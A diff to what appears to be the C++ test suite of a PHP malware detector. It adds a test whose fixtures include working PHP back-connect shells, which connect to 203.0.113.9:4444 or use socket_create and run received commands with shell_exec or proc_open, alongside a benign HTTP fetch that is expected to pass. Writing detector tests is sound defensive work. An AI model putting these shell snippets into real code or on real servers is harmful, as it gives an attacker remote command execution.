@@ -169,6 +169,24 @@ TEST(PhpFlow, UploadsThatLetTheClientPlaceAScript) {
                                                 std::string(600, ' ') + "\ncopy($from, $to);"));
 }
 
+TEST(PhpFlow, CommandsReadFromAConnectionAreABackConnectShell) {
+  Check({
+      {"connect back and run what arrives",
+       "<?php $s = fsockopen('203.0.113.9', 4444);\nwhile ($c = fgets($s, 1024)) { fwrite($s, shell_exec(trim($c))); }",
+       Strength::kBlack, "flow_php_socket_command"},
+      {"socket extension, proc_open", "<?php $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
+                                      "socket_connect($s, $host, $port); $cmd = socket_read($s, 2048);\n"
+                                      "$p = proc_open($cmd, $spec, $pipes);",
+       Strength::kBlack, "flow_php_socket_command"},
+      // An HTTP client: what the peer sends is printed and saved, never run.
+      {"page fetched over a socket", "<?php $s = fsockopen('example.test', 80); fwrite($s, \"GET / HTTP/1.0\\r\\n\\r\\n\");\n"
+                                     "$b = ''; while (!feof($s)) { $b .= fgets($s, 1024); } echo $b;\n"
+                                     "file_put_contents('/tmp/page.html', $b); exec('gzip /tmp/page.html');",
+       Strength::kNone},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php $s = fsockopen($h, 80); system(fgets($s));"));
+}
+
 TEST(PhpFlow, CodeFetchedFromAFixedAddressAndRunIsBlack) {
   Check({
       {"loader polling an address", "<?php $u = 'http://example.test/x.txt';\n"
